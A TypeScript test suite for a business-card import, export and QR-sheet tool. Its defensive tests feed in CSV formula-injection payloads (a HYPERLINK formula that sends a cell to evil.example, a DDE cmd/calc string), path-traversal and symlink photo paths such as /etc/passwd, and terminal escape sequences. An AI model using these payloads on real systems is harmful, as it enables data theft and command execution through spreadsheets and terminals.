import assert from 'node:assert/strict';
import { execFile } from 'node:child_process';
import fs from 'node:fs';
import { createRequire } from 'node:module';
import path from 'node:path';
import { it, type TestContext } from 'node:test';
import { fileURLToPath } from 'node:url';
import { promisify } from 'node:util';

import { PAGE_LANGUAGES } from '@folivo/contract';
import sharp from 'sharp';

import { type DatabaseKind, describeEachDatabase, testDatabase } from '../../test/databases.js';
import { jpeg, testService, updateForm } from '../../test/fixtures.js';
import { startLiveServer } from '../../test/liveServer.js';
import { tempDir } from '../../test/tempDir.js';
import { FIELD_MAX_BYTES } from '../api/readForm.js';
import { runCards } from './cardsTool.js';

const run = promisify(execFile);
const jsQR = createRequire(import.meta.url)('jsqr') as typeof import('jsqr').default;
const CARDS_SCRIPT = fileURLToPath(new URL('./cards.ts', import.meta.url));
const SERVER_DIR = fileURLToPath(new URL('../..', import.meta.url));
const HEIC = fs.readFileSync(new URL('../../test/images/camera.heic', import.meta.url));

async function setUp(t: TestContext, kind: DatabaseKind) {
  const db = await testDatabase(t, kind);
  const storage = await db.open();
  const service = await testService(t, { store: storage.store, photos: storage.photos }, kind);
  const dir = tempDir(t, 'folivo-org-');
  // Gathers the printed lines into one string beside the exit code. A refused command rejects
  // instead of returning a code, which is why such cases below use assert.rejects.
  const cards = async (...args: string[]) => {
    const lines: string[] = [];
    const code = await runCards(args, storage, (line) => lines.push(line), { publicHost: 'cards.test' });
    return { code, output: lines.join('\n') };
  };
  // Writing the same name again replaces the file, which is how the tests change a staff list
  // between two imports.
  const write = (name: string, text: string) => {
    fs.writeFileSync(path.join(dir, name), text);
    return path.join(dir, name);
  };
  // Goes from the organisation's id to the hash and from there to the card. The added revisions is
  // a number, the organisation record's current revision: 1 after the first import, 2 after one
  // update.
  const cardOf = async (id: string) => {
    const organisation = await storage.store.organisationCard(id);
    assert.ok(organisation, `a card for id ${id}`);
    return { ...(await storage.store.get(organisation.hash))!, revisions: organisation.revision };
  };
  return { db, storage, service, dir, cards, write, cardOf };
}

/** The QR code of each page, as a phone would read it from the printed page. */
async function qrCodesOf(pdf: string): Promise<(string | undefined)[]> {
  const prefix = `${pdf}-page`;
  await run('pdftoppm', ['-r', '100', '-png', pdf, prefix]);
  const pages = fs.readdirSync(path.dirname(pdf)).filter((f) => f.startsWith(path.basename(prefix)));
  const codes = [];
  for (const page of pages.sort()) {
    const { data, info } = await sharp(fs.readFileSync(path.join(path.dirname(pdf), page)))
      .ensureAlpha()
      .raw()
      .toBuffer({ resolveWithObject: true });
    codes.push(jsQR(new Uint8ClampedArray(data), info.width, info.height)?.data);
  }
  return codes;
}

const STAFF = [
  'id,name,title,company,email,website,photo',
  '1001,Ana Silva,Engineer,Acme,ana@acme.test,acme.test,photos/ana.jpg',
  '1002,Bo Chen,"Head of\nSales",Acme,bo@acme.test,acme.test,photos/bo.png',
  '1003,Chidi Okafor,Designer,Acme,chidi@acme.test,acme.test,photos/chidi.heic',
  '',
].join('\n');

/**
 * The file names must match the photo column of STAFF, and dir must be the folder the CSV is
 * written to.
 */
async function staffPhotos(dir: string) {
  fs.mkdirSync(path.join(dir, 'photos'), { recursive: true });
  fs.writeFileSync(path.join(dir, 'photos', 'ana.jpg'), await jpeg({ width: 300, height: 200 }));
  // Half transparent, with four channels, so the import has to turn an image with an alpha channel
  // into a JPEG, which has none.
  const png = sharp({ create: { width: 120, height: 120, channels: 4, background: '#3366cc80' } }).png();
  fs.writeFileSync(path.join(dir, 'photos', 'bo.png'), await png.toBuffer());
  fs.writeFileSync(path.join(dir, 'photos', 'chidi.heic'), HEIC);
}

describeEachDatabase('npm run cards import', (kind) => {
  it('creates cards with their photos, changes nothing on a second run, and updates only what changed', async (t) => {
    const { storage, dir, cards, write, cardOf } = await setUp(t, kind);
    await staffPhotos(dir);
    const file = write('staff.csv', STAFF);

    const dry = await cards('import', file, '--dry-run');
    assert.equal(dry.code, 0, dry.output);
    assert.match(dry.output, /line 2, id 1001: would create "Ana Silva"/);
    assert.match(
      dry.output,
      /Dry run, nothing written: 3 would be created, 0 would be updated, 0 unchanged, 0 refused\./,
    );
    assert.deepEqual(await storage.store.organisationCards(), []);

    const first = await cards('import', file);
    assert.equal(first.code, 0, first.output);
    assert.match(first.output, /line 2, id 1001: created "Ana Silva"/);
    assert.match(first.output, /3 created, 0 updated, 0 unchanged, 0 refused\./);
    const bo = await cardOf('1002');
    assert.equal(bo.title, 'Head of\nSales');
    for (const id of ['1001', '1002', '1003']) {
      const card = await cardOf(id);
      const photo = await storage.photos.read(card.photo);
      assert.equal((await sharp(photo!).metadata()).format, 'jpeg', id);
      // The photo folder makes the sizes with the import; PostgreSQL on the first request.
      if (kind === 'sqlite') assert.ok(await storage.photos.readSized(card.photo, 104), `${id}: sizes made`);
    }

    const again = await cards('import', file);
    assert.match(again.output, /0 created, 0 updated, 3 unchanged, 0 refused\./);
    assert.equal((await cardOf('1001')).revisions, 1);

    write('staff.csv', STAFF.replace('Engineer', 'Lead Engineer'));
    const changed = await cards('import', file);
    assert.match(changed.output, /line 2, id 1001: updated title\n/);
    assert.match(changed.output, /0 created, 1 updated, 2 unchanged, 0 refused\./);
    const ana = await cardOf('1001');
    assert.equal(ana.revisions, 2);
    const [before, after] = await storage.store.revisions(ana.hash);
    assert.deepEqual(
      [before!.title, after!.title, after!.photo],
      ['Engineer', 'Lead Engineer', before!.photo],
    );
  });

  it('refuses rows with their line numbers and reasons, imports the rest, and leaves nothing of a refused row', async (t) => {
    const { storage, db, dir, cards, write } = await setUp(t, kind);
    await staffPhotos(dir);
    fs.writeFileSync(path.join(dir, 'photos', 'broken.jpg'), 'not an image at all');
    const file = write(
      'staff.csv',
      [
        'id,name,title,photo',
        '1001,Ana Silva,Engineer,photos/ana.jpg',
        `1002,Bo Chen,${'x'.repeat(FIELD_MAX_BYTES + 1)},`,
        '1003,Chidi Okafor,Designer,photos/broken.jpg',
        '1004,Dana Roe,Writer,photos/missing.jpg',
        ',No Id,Nobody,',
        '1001,Ana Again,Engineer,',
        '1005,Eve Adams,Analyst,',
      ].join('\n'),
    );
    const { code, output } = await cards('import', file);
    assert.equal(code, 2, 'an import that refused rows says so');
    for (const refusal of [
      `line 3, id 1002: refused: The field "title" is too long: at most ${FIELD_MAX_BYTES} bytes (UTF-8), and it has ${FIELD_MAX_BYTES + 1}.`,
      'line 4, id 1003: refused: The photo is not an image.',
      'line 5, id 1004: refused: The photo file "photos/missing.jpg" does not exist.',
      'line 6: refused: The row has no id.',
      'line 7, id 1001: refused: The id 1001 is on line 2 already.',
    ]) {
      assert.ok(output.includes(refusal), `${refusal}\n${output}`);
    }
    assert.match(output, /2 created, 0 updated, 0 unchanged, 5 refused\./);
    assert.deepEqual(
      (await storage.store.organisationCards()).map((c) => c.id),
      ['1001', '1005'],
    );
    const cardsInDb = await db.query('SELECT COUNT(*) AS n FROM cards');
    assert.equal(Number(cardsInDb[0]!.n), 2);
    if (kind === 'sqlite') {
      const files = fs.readdirSync(path.join(db.dataDir, 'photos')).filter((f) => f.endsWith('.jpg'));
      assert.equal(files.length, 1, 'only the one imported photo is stored');
    }
  });

  it('reads a list with ";" or a tab between cells, as spreadsheets in many locales save it', async (t) => {
    const { cards, write, cardOf } = await setUp(t, kind);
    for (const [separator, name] of [
      [';', 'Semicolon'],
      ['\t', 'Tab'],
    ] as const) {
      const cells = [`${name}-1`, `${name} Silva`, '"Head of; Sales"', '"Acme, Inc.\tLtd"', '+49 30 1234'];
      const file = write(
        `${name}.csv`,
        `id${separator}name${separator}title${separator}company${separator}phone\r\n${cells.join(separator)}\r\n`,
      );
      const { code, output } = await cards('import', file);
      assert.equal(code, 0, output);
      const card = await cardOf(`${name}-1`);
      assert.deepEqual(
        [card.name, card.title, card.company, card.phone],
        [`${name} Silva`, 'Head of; Sales', 'Acme, Inc.\tLtd', '+49 30 1234'],
      );
    }
  });

  it("takes photos only from regular files inside the list's folder, links resolved", async (t) => {
    const { storage, dir, cards, cardOf } = await setUp(t, kind);
    const list = path.join(dir, 'list');
    fs.mkdirSync(path.join(list, 'photos'), { recursive: true });
    const photo = await jpeg({ width: 64, height: 64 });
    fs.writeFileSync(path.join(list, 'photos', 'ana.jpg'), photo);
    fs.writeFileSync(path.join(dir, 'outside.jpg'), photo);
    fs.symlinkSync('photos/ana.jpg', path.join(list, 'link-in.jpg'));
    fs.symlinkSync('../outside.jpg', path.join(list, 'link-out.jpg'));
    fs.symlinkSync('/dev/zero', path.join(list, 'zero.jpg'));
    await run('mkfifo', [path.join(list, 'photos', 'pipe.jpg')]);
    const rows: [string, string | undefined][] = [
      ['photos/ana.jpg', undefined],
      ['link-in.jpg', undefined],
      ['../outside.jpg', "is not inside the staff list's folder"],
      [path.join(dir, 'outside.jpg'), "is not inside the staff list's folder"],
      ['link-out.jpg', "is not inside the staff list's folder"],
      ['/dev/zero', "is not inside the staff list's folder"],
      ['zero.jpg', "is not inside the staff list's folder"],
      ['/etc/passwd', "is not inside the staff list's folder"],
      ['photos/pipe.jpg', 'is not a regular file'],
      ['photos', 'is not a regular file'],
    ];
    const file = path.join(list, 'staff.csv');
    fs.writeFileSync(
      file,
      ['id,name,photo', ...rows.map(([cell], i) => `${i},Person ${i},${cell}`)].join('\n'),
    );
    for (const dryRun of [['--dry-run'], []]) {
      const { output } = await cards('import', file, ...dryRun);
      for (const [index, [cell, why]] of rows.entries()) {
        const refusal = `line ${index + 2}, id ${index}: refused: The photo file "${cell}" ${why}.`;
        assert.equal(output.includes(refusal), why !== undefined, `${refusal}\n${output}`);
      }
      const counts = dryRun.length > 0 ? '2 would be created, 0 would be updated' : '2 created, 0 updated';
      assert.ok(output.includes(`${counts}, 0 unchanged, 8 refused.`), output);
    }
    for (const id of ['0', '1']) assert.ok((await storage.photos.read((await cardOf(id)).photo))?.length);
  });

  it('refuses a file with an unknown column or kept field, naming it, and imports nothing of it', async (t) => {
    const { storage, cards, write } = await setUp(t, kind);
    const cases: [string[], RegExp][] = [
      [
        [write('a.csv', 'id,name,titel\n1,A,B\n')],
        /Unknown column "titel"; the columns are id, photo.*separated by ",", ";" or a tab/,
      ],
      [[write('b.csv', 'name\nA\n')], /no "id" column/],
      [[write('c.csv', 'id,name\n1,A\n'), '--keep', 'company,salary'], /"salary" is not a card field/],
    ];
    const latin1 = write('d.csv', '');
    fs.writeFileSync(latin1, Buffer.from('id,name\n1,Andr\xe9\n', 'latin1'));
    cases.push([[latin1], /is not UTF-8 text/]);
    for (const [args, message] of cases) {
      await assert.rejects(cards('import', ...args), message, args.join(' '));
    }
    assert.deepEqual(await storage.store.organisationCards(), []);
  });

  it('prints ids, names and paths escaped: no control character reaches the terminal', async (t) => {
    const { cards, write } = await setUp(t, kind);
    const file = write(
      'staff\u001b]0;owned\u0007.csv',
      'id,name\n"\u001b[2J1001","\u009b31mAna \u202eSilva"\n"\u001b[2J1001",Again\n',
    );
    const { output } = await cards('import', file);
    assert.match(output, /line 2, id \\u001b\[2J1001: created "\\u009b31mAna \\u202eSilva"/);
    assert.match(output, /refused: The id \\u001b\[2J1001 is on line 2 already\./);
    assert.match(output, /staff\\u001b\]0;owned\\u0007\.csv: 1 created/);
    for (const line of output.split('\n')) assert.doesNotMatch(line, /[\p{Cc}\p{Cf}]/u);
  });

  it('weighs the file before reading it, and an embedded photo before decoding it', async (t) => {
    const { dir, cards, write } = await setUp(t, kind);
    const big = (name: string, head: string, size: number) => {
      const file = write(name, head);
      fs.truncateSync(file, size);
      return file;
    };
    const MB = 1024 * 1024;
    const cases: [string, RegExp][] = [
      [big('big.csv', 'id,name\n', 16 * MB + 1), /big\.csv is over 16 MB, the most a staff list may have/],
      [
        big('big.vcf', 'BEGIN:VCARD\r\n', 64 * MB + 1),
        /big\.vcf is over 64 MB, the most a vCard file may have/,
      ],
      ['/dev/zero', /\/dev\/zero is not a regular file/],
      [dir, /is not a regular file/],
    ];
    for (const [file, message] of cases) await assert.rejects(cards('import', file), message, file);
    const photo = 'A'.repeat(Math.ceil((40 * MB) / 3) * 4 + 4);
    const vcf = write(
      'photo.vcf',
      `BEGIN:VCARD\r\nVERSION:3.0\r\nUID:p-1\r\nFN:Ana\r\nPHOTO;ENCODING=b;TYPE=JPEG:${photo}\r\nEND:VCARD\r\n`,
    );
    assert.match((await cards('import', vcf)).output, /id p-1: refused: The embedded photo is over 40 MB\./);
  });

  it('imports a vCard file of three cards, 3.0 and 4.0, with their embedded photos', async (t) => {
    const { storage, cards, write, cardOf } = await setUp(t, kind);
    const photo = (await jpeg({ width: 64, height: 64 })).toString('base64');
    const file = write(
      'staff.vcf',
      [
        'BEGIN:VCARD',
        'VERSION:3.0',
        'UID:e-1',
        'N:Silva;Ana;;;',
        'FN:Ana Silva',
        'ORG:Acme;Research',
        'TITLE:Engineer',
        'TEL;TYPE=CELL:+44 20 7946 0001',
        'EMAIL:ana@acme.test',
        'ADR;TYPE=WORK:;;1 Main Street;London;;N1 9GU;United Kingdom',
        'URL:https://acme.test',
        'URL:https://www.linkedin.com/in/ana',
        `PHOTO;ENCODING=b;TYPE=JPEG:${photo}`,
        'END:VCARD',
        'BEGIN:VCARD',
        'VERSION:4.0',
        'UID:e-2',
        'FN:Bo Chen',
        'TITLE:Head of Sales',
        'X-SOCIALPROFILE;TYPE=instagram:https://instagram.com/bo',
        `PHOTO:data:image/jpeg;base64,${photo}`,
        'END:VCARD',
        'BEGIN:VCARD',
        'VERSION:4.0',
        'UID:e-3',
        'FN:李明',
        'END:VCARD',
        '',
      ].join('\r\n'),
    );
    const { code, output } = await cards('import', file);
    assert.equal(code, 0, output);
    assert.match(output, /line 1, id e-1: created "Ana Silva"/);
    assert.match(output, /line 15, id e-2: created "Bo Chen"/);
    const ana = await cardOf('e-1');
    assert.deepEqual(
      [ana.company, ana.phone, ana.address, ana.website, ana.linkedin],
      [
        'Acme',
        '+44 20 7946 0001',
        '1 Main Street, London, N1 9GU, United Kingdom',
        'https://acme.test',
        'https://www.linkedin.com/in/ana',
      ],
    );
    assert.equal((await cardOf('e-2')).instagram, 'https://instagram.com/bo');
    for (const id of ['e-1', 'e-2']) assert.ok(await storage.photos.read((await cardOf(id)).photo), id);
    assert.equal((await cardOf('e-3')).photo, '');
    assert.match((await cards('import', file)).output, /0 created, 0 updated, 3 unchanged/);
  });

  it('makes each card once when two imports of one file run at once', async (t) => {
    const { storage, db, dir, cards, write } = await setUp(t, kind);
    await staffPhotos(dir);
    const rows = Array.from({ length: 12 }, (_, i) => `${2000 + i},Person ${i},Staff,`);
    const file = write(
      'staff.csv',
      ['id,name,title,photo', ...rows, '1001,Ana Silva,Engineer,photos/ana.jpg'].join('\n'),
    );
    // A second connection to the same database, as a second operator's run would have.
    const other = await db.open();
    const second = (args: string[]) => runCards(args, other, () => {}, { publicHost: 'cards.test' });
    const [a, b] = await Promise.all([cards('import', file), second(['import', file])]);
    assert.equal(a.code, 0, a.output);
    assert.equal(b, 0);
    const organisation = await storage.store.organisationCards();
    assert.equal(organisation.length, 13);
    const count = await db.query('SELECT COUNT(*) AS n FROM cards');
    assert.equal(Number(count[0]!.n), 13, 'no card made twice');
    if (kind === 'sqlite') {
      const files = fs.readdirSync(path.join(db.dataDir, 'photos')).filter((f) => f.endsWith('.jpg'));
      assert.equal(files.length, 1, "the losing import's photo is not left behind");
    }
  });
});

describeEachDatabase('fields the organisation keeps', (kind) => {
  it("refuse an owner's update that changes them, allow one that does not, and give way to the next import", async (t) => {
    const { service, cards, write, cardOf } = await setUp(t, kind);
    const file = write(
      'staff.csv',
      'id,name,title,company,phone\n1001,Ana Silva,Engineer,"Acme\nResearch",+1 555 0100\n',
    );
    // The option names company first, but show prints "title, company": parseKept returns the
    // names in the order of CARD_FIELDS.
    await cards('import', file, '--keep', 'company,title');
    const { hash } = await cardOf('1001');
    const shown = await cards('show', hash);
    assert.match(shown.output, /An organisation card: id "1001", the organisation keeps title, company/);

    // Only the title differs from the card. The company goes along unchanged, yet the refusal
    // names both fields, as it lists what is kept and not what was altered.
    const refused = await service.post(
      updateForm(hash, { name: 'Ana Silva', title: 'CEO', company: 'Acme\nResearch', phone: '+1 555 0100' }),
    );
    assert.equal(refused.statusCode, 403);
    assert.deepEqual(refused.json(), {
      status: 'error',
      message:
        'Your organisation keeps the title and company of this card; only your organisation can change them.',
    });
    // The refusal must also have left the stored card as it was.
    assert.equal((await cardOf('1001')).title, 'Engineer');

    // A browser's form sends the company's line break back as CRLF: no change.
    const allowed = await service.post(
      updateForm(hash, {
        name: 'Ana S.',
        title: 'Engineer',
        company: 'Acme\r\nResearch',
        phone: '+1 555 0199',
      }),
    );
    assert.equal(allowed.json().status, 'success', allowed.body);
    const edited = await cardOf('1001');
    // The phone takes the owner's value, while the company keeps its plain line break and not the
    // CRLF that was posted.
    assert.deepEqual([edited.phone, edited.company], ['+1 555 0199', 'Acme\nResearch']);

    // The file did not change the phone since the last import: the owner's number stays. The title is kept.
    write(
      'staff.csv',
      'id,name,title,company,phone\n1001,Ana Silva,Lead Engineer,"Acme\nResearch",+1 555 0100\n',
    );
    // Run without --keep, and the title is still taken from the file. The report must list the
    // title alone, although the card's name and phone also differ from the file by now.
    const next = await cards('import', file);
    assert.match(next.output, /id 1001: updated title\n/);
    const ana = await cardOf('1001');
    // The name "Ana S." survives for the same reason as the phone: the file's own value did not
    // change between the two imports.
    assert.deepEqual([ana.name, ana.title, ana.phone], ['Ana S.', 'Lead Engineer', '+1 555 0199']);
  });
});

describeEachDatabase('npm run cards export', (kind) => {
  it('writes a CSV that imports back unchanged and exports again byte for byte', async (t) => {
    const { dir, cards, write } = await setUp(t, kind);
    await staffPhotos(dir);
    await cards('import', write('staff.csv', STAFF), '--keep', 'company');
    const exported = path.join(dir, 'export.csv');
    assert.match((await cards('export', exported)).output, /Wrote 3 organisation cards/);
    const first = fs.readFileSync(exported);
    assert.match(
      first.toString(),
      /^id,name,title,company,phone,email,address,linkedin,instagram,spotify,tiktok,facebook,website,photo,kept,link\r\n/,
    );
    assert.match(
      first.toString(),
      /,export-photos\/[A-Za-z0-9_-]{22}\.jpg,company,https:\/\/cards\.test\/profile\.php\?h=/,
    );

    const back = await cards('import', exported);
    assert.match(back.output, /0 created, 0 updated, 3 unchanged, 0 refused\./);
    await cards('export', exported);
    assert.ok(fs.readFileSync(exported).equals(first), 'the second export is the same bytes');
  });
  it('writes formula cells as text and every line break quoted, and reads them back exact', async (t) => {
    const { dir, cards, write, cardOf } = await setUp(t, kind);
    const values = {
      title: '=HYPERLINK("https://evil.example/?"&A1,"Open")',
      company: "@SUM(1+1)*cmd|' /C calc'!A0",
      phone: '+49 30 1234567',
      email: '-1+1',
      linkedin: '\tx',
      instagram: '\r=1',
      spotify: "'=already guarded",
      tiktok: "'plain apostrophe",
      address: 'Rua Augusta 1\nLisboa',
      website: 'Line one\r\nline two',
    };
    const columns = Object.keys(values);
    // In a list as in an export, a value that begins with an apostrophe before a formula has one more.
    const cell = (v: string) => `"${(v.startsWith("'=") ? `'${v}` : v).replaceAll('"', '""')}"`;
    await cards(
      'import',
      write(
        'staff.csv',
        `id,name,${columns.join(',')}\r\n1001,Ana,${Object.values(values).map(cell).join(',')}\r\n` +
          '1002,Bo,,,,,,,,,,\r\n',
      ),
    );
    const stored = await cardOf('1001');
    for (const [field, value] of Object.entries(values)) {
      assert.equal(stored[field as keyof typeof stored], value, `${field} as imported`);
    }

    const exported = path.join(dir, 'export.csv');
    await cards('export', exported);
    // An independent RFC 4180 reader sees the header's cell count on every record, and no formula.
    const { stdout } = await run('python3', [
      '-c',
      'import csv, json, sys; print(json.dumps(list(csv.reader(open(sys.argv[1], newline="")))))',
      exported,
    ]);
    const [header, ...records] = JSON.parse(stdout) as string[][];
    assert.equal(records.length, 2);
    for (const record of records) assert.equal(record.length, header!.length);
    const ana = Object.fromEntries(header!.map((h, i) => [h, records[0]![i]!]));
    for (const [field, value] of Object.entries(values)) {
      assert.doesNotMatch(ana[field]!, /^[=+\-@\t\r]/, field);
      const guarded = /^'*[=+\-@\t\r]/.test(value);
      assert.equal(ana[field], guarded ? `'${value}` : value, field);
    }

    assert.match((await cards('import', exported)).output, /0 created, 0 updated, 2 unchanged, 0 refused\./);
    const back = await cardOf('1001');
    for (const [field, value] of Object.entries(values)) {
      assert.equal(back[field as keyof typeof back], value, `${field} after the round trip`);
    }
  });
});

describeEachDatabase('npm run cards sheet', (kind) => {
  it('writes one page per person with their name and a vector QR code of their card page', async (t) => {
    const { dir, cards, write, cardOf } = await setUp(t, kind);
    await cards(
      'import',
      write(
        'staff.csv',
        'id,name,title\n1001,Ana Silva,Engineer\n1002,فاطمة الزهراء,مهندسة\n1003,李明,工程师\n',
      ),
    );
    for (const lang of ['en', 'ar', 'cn']) {
      const pdf = path.join(dir, `sheets-${lang}.pdf`);
      assert.match(
        (await cards('sheet', pdf, '--lang', lang)).output,
        new RegExp(`Wrote 3 sheets \\(${lang}\\)`),
      );
      const { stdout: info } = await run('pdfinfo', [pdf]);
      assert.match(info, /Pages:\s+3\n/);
      const { stdout: text } = await run('pdftotext', ['-layout', pdf, '-']);
      const pages = text.split('\f');
      const expected = { en: 'I HAVE A CARD (SCAN QR)', ar: 'مسح', cn: '扫描' }[lang]!;
      for (const [index, id] of ['1001', '1002', '1003'].entries()) {
        const card = await cardOf(id);
        assert.ok(pages[index]!.includes(card.name), `${lang} page ${index + 1} names ${card.name}`);
        assert.ok(pages[index]!.includes(expected), `${lang} page ${index + 1} shows the button`);
      }
    }
    // Each page's code, rendered and read back, is that person's card page address.
    const codes = await qrCodesOf(path.join(dir, 'sheets-en.pdf'));
    for (const [index, id] of ['1001', '1002', '1003'].entries()) {
      assert.equal(codes[index], `https://cards.test/profile.php?h=${(await cardOf(id)).hash}&src=sheet`);
    }
    const one = path.join(dir, 'one.pdf');
    await cards('sheet', one, '1002');
    assert.match((await run('pdfinfo', [one])).stdout, /Pages:\s+1\n/);
    await assert.rejects(cards('sheet', one, '9999'), /No organisation card has the id 9999/);
    await assert.rejects(cards('sheet', one, '--lang', 'xx'), /"xx" is not a page language/);
  });
});

it('keeps every QR code whole on its page with the longest texts, in every language, bidi controls dropped', async (t) => {
  const { dir, cards, write, cardOf } = await setUp(t, 'sqlite');
  const longest = {
    name: 'x'.repeat(FIELD_MAX_BYTES),
    title: 'Head of Sales '.repeat(FIELD_MAX_BYTES).slice(0, FIELD_MAX_BYTES),
    company: 'Ü'.repeat(FIELD_MAX_BYTES / 2),
  };
  await cards(
    'import',
    write(
      'staff.csv',
      `id,name,title,company\n1,${Object.values(longest).join(',')}\n2,Ana \u202eacilis\u202c Silva,\u2067Engineer\u2069,\n`,
    ),
  );
  const links = [];
  for (const id of ['1', '2'])
    links.push(`https://cards.test/profile.php?h=${(await cardOf(id)).hash}&src=sheet`);
  for (const lang of PAGE_LANGUAGES) {
    const pdf = path.join(dir, `long-${lang}.pdf`);
    await cards('sheet', pdf, '--lang', lang);
    assert.deepEqual(await qrCodesOf(pdf), links, lang);
  }
  const { stdout: text } = await run('pdftotext', ['-layout', '-f', '2', path.join(dir, 'long-en.pdf'), '-']);
  assert.match(text, /Ana acilis Silva/);
});

describeEachDatabase('files the tools write', (kind) => {
  it('are 0600 under umask 022, written through a new temporary file, never through a planted link', async (t) => {
    const { dir, cards, write } = await setUp(t, kind);
    await staffPhotos(dir);
    await cards('import', write('staff.csv', STAFF));
    const umask = process.umask(0o022);
    t.after(() => process.umask(umask));
    const victim = write('victim', 'not yours');
    fs.chmodSync(victim, 0o600);
    const exported = path.join(dir, 'export.csv');
    const sheets = path.join(dir, 'sheets.pdf');
    for (const file of [exported, sheets]) fs.symlinkSync(victim, `${file}.${process.pid}.tmp`);

    await cards('export', exported);
    await cards('sheet', sheets);
    assert.equal(fs.readFileSync(victim, 'utf8'), 'not yours');
    const mode = (file: string) => fs.statSync(file).mode & 0o777;
    const photos = path.join(dir, 'export-photos');
    assert.deepEqual([mode(exported), mode(sheets), mode(photos)], [0o600, 0o600, 0o700]);
    const photoFiles = fs.readdirSync(photos);
    assert.equal(photoFiles.length, 3);
    for (const name of photoFiles) assert.equal(mode(path.join(photos, name)), 0o600, name);

    // A link where the photo folder goes is refused, and nothing is written where it leads.
    const elsewhere = fs.mkdtempSync(path.join(dir, 'elsewhere-'));
    fs.symlinkSync(elsewhere, path.join(dir, 'linked-photos'));
    await assert.rejects(
      cards('export', path.join(dir, 'linked.csv')),
      /linked-photos is there already and is not a folder/,
    );
    assert.deepEqual(fs.readdirSync(elsewhere), []);
  });
});

describeEachDatabase('npm run cards, as typed at the repository root', (kind) => {
  it('reads relative paths from there, and leads to the host the service recorded at its start', async (t) => {
    const db = await testDatabase(t, kind);
    const storage = await db.open();
    const typedIn = tempDir(t, 'folivo-typed-');
    fs.writeFileSync(path.join(typedIn, 'staff.csv'), 'id,name\n1001,Ana Silva\n');
    const database = {
      DATA_DIR: db.dataDir,
      DATABASE_URL: db.database.kind === 'postgres' ? db.database.url : '',
    };
    // As npm runs it: in server/, with the folder it was typed in as INIT_CWD.
    const tool = (env: Record<string, string>, ...args: string[]) =>
      run(process.execPath, ['--import', 'tsx', CARDS_SCRIPT, ...args], {
        cwd: SERVER_DIR,
        env: {
          ...process.env,
          ...database,
          INIT_CWD: typedIn,
          PUBLIC_HOST: '',
          NODE_TEST_CONTEXT: '',
          ...env,
        },
      });
    await tool({}, 'import', 'staff.csv');
    await assert.rejects(tool({}, 'sheet', 'sheets.pdf'), /No public host is known for these cards/);

    // Started without PUBLIC_HOST on a port of its own, the service answers as localhost:<port>.
    const service = await startLiveServer({ dataDir: db.dataDir, env: { ...database, PUBLIC_HOST: '' } });
    await service.stop();
    const { hash } = (await storage.store.organisationCard('1001'))!;
    const link = `https://localhost:${service.port}/profile.php?h=${hash}`;

    await tool({}, 'sheet', 'sheets.pdf');
    assert.deepEqual(await qrCodesOf(path.join(typedIn, 'sheets.pdf')), [`${link}&src=sheet`]);
    const { stderr } = await tool({ PUBLIC_HOST: 'elsewhere.example' }, 'export', 'cards.csv');
    assert.match(
      stderr,
      new RegExp(
        `PUBLIC_HOST is elsewhere\\.example here, but the service last started as localhost:${service.port}`,
      ),
    );
    assert.ok(fs.readFileSync(path.join(typedIn, 'cards.csv'), 'utf8').includes(`,${link}\r\n`));
  });
});
